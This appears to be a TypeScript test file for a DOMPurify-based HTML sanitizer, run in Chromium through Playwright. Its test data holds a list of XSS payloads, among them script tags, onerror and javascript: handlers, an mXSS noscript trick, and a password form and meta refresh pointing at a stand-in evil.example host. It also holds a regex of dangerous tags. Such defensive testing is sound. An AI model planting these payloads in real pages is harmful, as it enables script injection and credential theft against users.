/*
 * Runs `sanitizeHtml` inside a Chromium page and judges it by the text it returns and by what that
 * text does once inserted in a document. One browser and page, opened before the first case, serve
 * all of them, and `clean` carries each input into the page and the result back. Payloads that
 * manage to run leave a mark in `window.ran`, which has to be still empty at the end of the
 * insertion case.
 */
import { fileURLToPath } from 'node:url'
import type { Browser, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { openModuleInChromium } from '../../tests/support/browserModule'

// DOMPurify needs a real DOM: happy-dom parses differently and lets things through that a browser
// would run.
let browser: Browser
let page: Page

// The second argument is the name under which `clean` finds the module on `window`; the two must
// stay the same.
beforeAll(async () => {
  ;({ browser, page } = await openModuleInChromium(fileURLToPath(new URL('./sanitizeHtml.ts', import.meta.url)), 'sanitizer'))
})
afterAll(async () => {
  // `browser` is still undefined if the launch failed, and the optional call keeps that first
  // error from being followed by another.
  await browser?.close()
})

declare global {
  interface Window {
    sanitizer: { sanitizeHtml(html: unknown): string }
    ran?: string[]
  }
}

/**
 * The callback runs in the page and can't see this file's variables, so the input is passed as an
 * argument.
 */
const clean = (html: unknown) => page.evaluate((input) => window.sanitizer.sanitizeHtml(input), html)

describe('HTML from the service', () => {
  const hostile: Array<[string, string]> = [
    ['a script tag', '<p>前言</p><script>(window.ran ??= []).push("script")</script>'],
    ['an image error handler', '<img src="x:" onerror="(window.ran ??= []).push(\'onerror\')">'],
    ['a javascript: link', '<a href="javascript:(window.ran ??= []).push(\'link\')">点此</a>'],
    ['an entity-encoded javascript: link', '<a href="&#106;avascript:(window.ran??=[]).push(\'entity\')">点此</a>'],
    ['a frame', '<iframe src="https://example.com/" srcdoc="<script>parent.ran=1</script>"></iframe>'],
    ['a form with fields', '<form action="https://evil.example/steal"><input name="pw" type="password"><button>提交</button></form>'],
    ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
    ['svg with a script', '<svg onload="(window.ran ??= []).push(\'svg\')"><script>(window.ran ??= []).push("svgscript")</script></svg>'],
    ['a style sheet for the whole app', '<style>body { display: none }</style><p>正文</p>'],
    ['a mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=(window.ran??=[]).push(\'mxss\')>"></noscript>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ]

  it.each(hostile)('drops %s', async (_, html) => {
    const out = await clean(html)
    // Tags are matched without their closing bracket, so one with attributes is caught too.
    expect(out).not.toMatch(/<script|onerror|onload|javascript:|<iframe|srcdoc|<form|<input|<button|<object|<embed|<svg|<style|<meta|<noscript/i)
  })

  it('runs nothing when every cleaned text is put on the page', async () => {
    const outputs = await Promise.all(hostile.map(([, html]) => clean(html)))
    // A `javascript:` link runs only when followed, hence the clicks; an image handler needs only
    // the failed load.
    await page.evaluate((all) => {
      const host = document.getElementById('host')!
      host.innerHTML = all.join('')
      for (const link of host.querySelectorAll('a')) link.click()
    }, outputs)
    // Load errors and followed links take effect after the insertion has returned, so an immediate
    // check could miss them.
    await page.waitForTimeout(200)
    expect(await page.evaluate(() => window.ran ?? [])).toEqual([])
    // A surviving `body { display: none }` rule would turn this into "none".
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block')
  })

  it('keeps what an agreement is written with, and opens links beside the app', async () => {
    const out = await clean(
      '<h3>隐私政策</h3><p>我们<strong>重视</strong>您的<em>信息</em>。</p><ul><li>一</li></ul>' +
        '<table><tr><td>项</td></tr></table><img src="https://cdn.example/a.png" alt="图">' +
        '<a href="https://example.com/more">详情</a><p style="color: red">红字</p>',
    )
    // DOM nodes can't be returned from the page as values, so the facts needed are read there into
    // a plain object.
    const dom = await page.evaluate((html) => {
      const box = document.createElement('div')
      box.innerHTML = html
      const link = box.querySelector('a')
      return {
        text: box.textContent,
        tags: [...box.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()),
        link: link && { href: link.getAttribute('href'), target: link.getAttribute('target'), rel: link.getAttribute('rel') },
        style: box.querySelector('p[style]')?.getAttribute('style'),
      }
    }, out)
    expect(dom.text).toBe('隐私政策我们重视您的信息。一项详情红字')
    // Other tags may appear as well: the HTML parser itself puts a `tbody` into the table.
    expect(dom.tags).toEqual(expect.arrayContaining(['h3', 'p', 'strong', 'em', 'ul', 'li', 'table', 'td', 'img', 'a']))
    // The input link has neither `target` nor `rel`; both are added by the sanitizer's hook.
    expect(dom.link).toEqual({ href: 'https://example.com/more', target: '_blank', rel: 'noopener noreferrer' })
    // The inline `style` attribute stays, although `style` elements are dropped.
    expect(dom.style).toBe('color: red')
  })

  it.each([
    ['no text', undefined],
    ['an empty text', ''],
    ['a number', 42],
    ['a list', ['<b>x</b>']],
  ])('gives %s as nothing', async (_, input) => {
    // The list would read as `<b>x</b>` if turned into text; anything that isn't a string gives ""
    // instead.
    expect(await clean(input)).toBe('')
  })
})
